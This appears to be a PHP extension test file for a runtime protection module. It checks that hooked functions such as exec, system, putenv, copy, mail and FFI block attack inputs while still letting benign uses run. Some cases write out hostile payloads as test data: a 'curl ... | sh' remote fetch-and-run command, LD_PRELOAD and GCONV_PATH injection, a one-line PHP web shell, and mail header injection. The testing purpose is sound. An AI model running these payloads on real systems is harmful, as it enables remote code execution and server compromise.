--TEST--
Hooked functions and methods: every way of calling them reaches the verdict, objects are checked as the string the function runs, the newly hooked functions block their attacks; the same functions used harmlessly run (both database forms)
--DESCRIPTION--
The test process runs with the module switched off; every case runs in a
child process with the module on and is judged by its side effect: the
marker (or the file the attack would write) must not exist after an attack
and must exist after a benign case.
--EXTENSIONS--
tavo
--INI--
tavo.enabled=0
--FILE--
<?php
require __DIR__ . '/child.inc';
$d = tavo_workdir('015');
$log = "$d/php.log";
$cmd = 'true; curl -s http://127.0.0.1:9/x | sh; touch {M}';
$ffi = ['extension' => PHP_EXTENSION_DIR . '/ffi.so', 'ffi.enable' => '1'];
// Mail goes to a "sendmail" that leaves the marker: a sent mail is the side effect.
$mailer = ['sendmail_path' => 'touch {M}; cat >/dev/null'];
$mb = $mailer + ['extension' => PHP_EXTENSION_DIR . '/mbstring.so'];
// Each case: name, code, attack, the file whose existence tells (default
// the marker), extra settings, script (default www/index.php).
$cases = [
    // Ways of calling a hooked function.
    ['direct call', "exec('$cmd');", true],
    ['call_user_func', "call_user_func('exec', '$cmd');", true],
    ['array_map', "array_map('system', ['$cmd']);", true],
    ['ReflectionFunction', "(new ReflectionFunction('system'))->invoke('$cmd');", true],
    ['first-class callable', "\$f = shell_exec(...); \$f('$cmd');", true],
    ['named argument', "exec(command: '$cmd');", true],
    ['spread arguments', "exec(...['$cmd']);", true],
    ['variable function', "\$n = 'sys' . 'tem'; \$n('$cmd');", true],
    ['object with __toString', "system(new class { function __toString(): string { return '$cmd'; } });", true],
    ['__toString that changes after the check', "system(new class { public \$n = 0; function __toString(): string { return \$this->n++ ? 'true' : '$cmd'; } });", true],
    ['disabled exec, hooked system', "system('$cmd');", true, null, ['disable_functions' => 'exec,passthru']],
    // Functions hooked for the example rules.
    ['putenv LD_PRELOAD', "putenv('LD_PRELOAD={D}/uploads/x.so'); if (getenv('LD_PRELOAD')) touch('{M}');", true],
    ['putenv GCONV_PATH', "putenv('GCONV_PATH={D}/uploads'); if (getenv('GCONV_PATH')) touch('{M}');", true],
    ['copy PHP code into a web directory', "copy('{D}/src.txt', '{D}/www/shell.php');", true, '{D}/www/shell.php'],
    ['rename into a web directory', "copy('{D}/src.txt', '{D}/s2.txt'); rename('{D}/s2.txt', '{D}/www/shell.php');", true, '{D}/www/shell.php'],
    ['link into a web directory', "link('{D}/src.txt', '{D}/www/shell.php');", true, '{D}/www/shell.php'],
    ['symlink into a web directory', "symlink('{D}/src.txt', '{D}/www/shell.php');", true, '{D}/www/shell.php'],
    ['error_log into a PHP file', "error_log('<?php system(\$_GET[1]); ?>', 3, '{D}/www/log.php');", true, '{D}/www/log.php'],
    ['gzopen a PHP file for writing', "gzopen('{D}/www/g.php', 'w');", true, '{D}/www/g.php'],
    ['SplFileObject writing a PHP file', "try { new SplFileObject('{D}/www/s.php', 'w'); } catch (TavoBlockedError \$e) {}", true, '{D}/www/s.php'],
    ['subclass of SplFileObject writing a PHP file', "class Log extends SplFileObject {} try { new Log('{D}/www/s.php', 'w'); } catch (TavoBlockedError \$e) {}", true, '{D}/www/s.php'],
    ['tempnam in a web directory', "\$t = tempnam('{D}/www', 'x'); if (\$t && str_starts_with(\$t, '{D}/www')) touch('{M}');", true],
    ['pcntl_exec of a shell', "pcntl_exec('/bin/sh', ['-c', 'touch {M}']);", true],
    ['mail header injection', "mail('a@example.org', \"hi\\r\\nBcc: list@example.org\", 'body');", true, null, $mailer],
    ['mb_send_mail header injection', "mb_send_mail('a@example.org', \"hi\\r\\nBcc: list@example.org\", 'body');", true, null, $mb],
    ['FFI from a script in a web directory', "if (FFI::cdef('int getpid(void);')) touch('{M}');", true, null, $ffi],
    // The same functions used harmlessly.
    ['exec of a plain command', "exec('touch {M}');", false],
    ['call_user_func of a plain command', "call_user_func('system', 'touch {M}');", false],
    ['object with __toString, plain command', "system(new class { function __toString(): string { return 'touch {M}'; } });", false],
    ['disabled exec, plain system', "system('touch {M}');", false, null, ['disable_functions' => 'exec,passthru']],
    ['putenv of an application variable', "putenv('APP_MODE=1'); if (getenv('APP_MODE') === '1') touch('{M}');", false],
    ['copy a text file', "copy('{D}/src.txt', '{D}/www/a.txt');", false, '{D}/www/a.txt'],
    ['rename a text file', "copy('{D}/src.txt', '{D}/s3.txt'); rename('{D}/s3.txt', '{D}/www/b.txt');", false, '{D}/www/b.txt'],
    ['symlink a text file', "symlink('{D}/src.txt', '{D}/www/l.txt');", false, '{D}/www/l.txt'],
    ['error_log into a log file', "error_log('note', 3, '{D}/www/app.log');", false, '{D}/www/app.log'],
    ['gzopen an archive', "gzclose(gzopen('{D}/www/g.gz', 'w'));", false, '{D}/www/g.gz'],
    ['SplFileObject writing a text file', "new SplFileObject('{D}/www/s.txt', 'w');", false, '{D}/www/s.txt'],
    ['SplFileObject reading a PHP file', "if ((new SplFileObject(__FILE__))->fgets() !== false) touch('{M}');", false],
    ['tempnam in a data directory', "if (tempnam('{D}/uploads', 'x')) touch('{M}');", false],
    ['pcntl_exec of a program', "pcntl_exec('/usr/bin/touch', ['{M}']);", false],
    ['mail', "mail('a@example.org', 'hi', 'body');", false, null, $mailer],
    ['mb_send_mail', "mb_send_mail('a@example.org', 'hi', 'body');", false, null, $mb],
    ['FFI from a command-line tool', "if (FFI::cdef('int getpid(void);')) touch('{M}');", false, null, $ffi, 'tool.php'],
];
foreach (TAVO_FORMS as $form => $ini) {
    foreach ($cases as $case) {
        [$name, $code, $attack] = $case;
        $marker = "$d/marker";
        $subst = fn($s) => strtr($s, ['{D}' => $d, '{M}' => $marker]);
        $tell = $subst($case[3] ?? '{M}');
        file_put_contents("$d/src.txt", '<?php echo "uploaded";');
        [$rc, $out, $err] = tavo_cli("$d/" . ($case[5] ?? 'www/index.php'), "<?php\n" . $subst($code) . "\n",
                                     array_map($subst, ($case[4] ?? []) + $ini), $log);
        printf("%-17s %-42s %s\n", $form, $name, tavo_verdict($tell, $attack));
        foreach (glob("$d/www/*") as $f) {
            @unlink($f);
        }
    }
}
tavo_rmtree($d);
?>
--EXPECT--
pattern database  direct call                                stopped
pattern database  call_user_func                             stopped
pattern database  array_map                                  stopped
pattern database  ReflectionFunction                         stopped
pattern database  first-class callable                       stopped
pattern database  named argument                             stopped
pattern database  spread arguments                           stopped
pattern database  variable function                          stopped
pattern database  object with __toString                     stopped
pattern database  __toString that changes after the check    stopped
pattern database  disabled exec, hooked system               stopped
pattern database  putenv LD_PRELOAD                          stopped
pattern database  putenv GCONV_PATH                          stopped
pattern database  copy PHP code into a web directory         stopped
pattern database  rename into a web directory                stopped
pattern database  link into a web directory                  stopped
pattern database  symlink into a web directory               stopped
pattern database  error_log into a PHP file                  stopped
pattern database  gzopen a PHP file for writing              stopped
pattern database  SplFileObject writing a PHP file           stopped
pattern database  subclass of SplFileObject writing a PHP file stopped
pattern database  tempnam in a web directory                 stopped
pattern database  pcntl_exec of a shell                      stopped
pattern database  mail header injection                      stopped
pattern database  mb_send_mail header injection              stopped
pattern database  FFI from a script in a web directory       stopped
pattern database  exec of a plain command                    ran
pattern database  call_user_func of a plain command          ran
pattern database  object with __toString, plain command      ran
pattern database  disabled exec, plain system                ran
pattern database  putenv of an application variable          ran
pattern database  copy a text file                           ran
pattern database  rename a text file                         ran
pattern database  symlink a text file                        ran
pattern database  error_log into a log file                  ran
pattern database  gzopen an archive                          ran
pattern database  SplFileObject writing a text file          ran
pattern database  SplFileObject reading a PHP file           ran
pattern database  tempnam in a data directory                ran
pattern database  pcntl_exec of a program                    ran
pattern database  mail                                       ran
pattern database  mb_send_mail                               ran
pattern database  FFI from a command-line tool               ran
rules dump        direct call                                stopped
rules dump        call_user_func                             stopped
rules dump        array_map                                  stopped
rules dump        ReflectionFunction                         stopped
rules dump        first-class callable                       stopped
rules dump        named argument                             stopped
rules dump        spread arguments                           stopped
rules dump        variable function                          stopped
rules dump        object with __toString                     stopped
rules dump        __toString that changes after the check    stopped
rules dump        disabled exec, hooked system               stopped
rules dump        putenv LD_PRELOAD                          stopped
rules dump        putenv GCONV_PATH                          stopped
rules dump        copy PHP code into a web directory         stopped
rules dump        rename into a web directory                stopped
rules dump        link into a web directory                  stopped
rules dump        symlink into a web directory               stopped
rules dump        error_log into a PHP file                  stopped
rules dump        gzopen a PHP file for writing              stopped
rules dump        SplFileObject writing a PHP file           stopped
rules dump        subclass of SplFileObject writing a PHP file stopped
rules dump        tempnam in a web directory                 stopped
rules dump        pcntl_exec of a shell                      stopped
rules dump        mail header injection                      stopped
rules dump        mb_send_mail header injection              stopped
rules dump        FFI from a script in a web directory       stopped
rules dump        exec of a plain command                    ran
rules dump        call_user_func of a plain command          ran
rules dump        object with __toString, plain command      ran
rules dump        disabled exec, plain system                ran
rules dump        putenv of an application variable          ran
rules dump        copy a text file                           ran
rules dump        rename a text file                         ran
rules dump        symlink a text file                        ran
rules dump        error_log into a log file                  ran
rules dump        gzopen an archive                          ran
rules dump        SplFileObject writing a text file          ran
rules dump        SplFileObject reading a PHP file           ran
rules dump        tempnam in a data directory                ran
rules dump        pcntl_exec of a program                    ran
rules dump        mail                                       ran
rules dump        mb_send_mail                               ran
rules dump        FFI from a command-line tool               ran
